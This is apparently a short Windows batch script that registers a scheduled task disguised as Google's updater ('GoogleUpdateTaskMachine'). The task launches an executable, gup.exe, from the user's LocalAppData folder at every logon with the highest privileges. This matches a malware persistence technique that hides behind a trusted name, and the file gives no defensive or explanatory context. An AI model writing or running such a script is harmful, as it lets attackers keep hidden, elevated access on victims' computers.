@echo off
schtasks /create /tn "GoogleUpdateTaskMachine" /tr "%LOCALAPPDATA%\gup.exe" /sc onlogon /rl highest /f
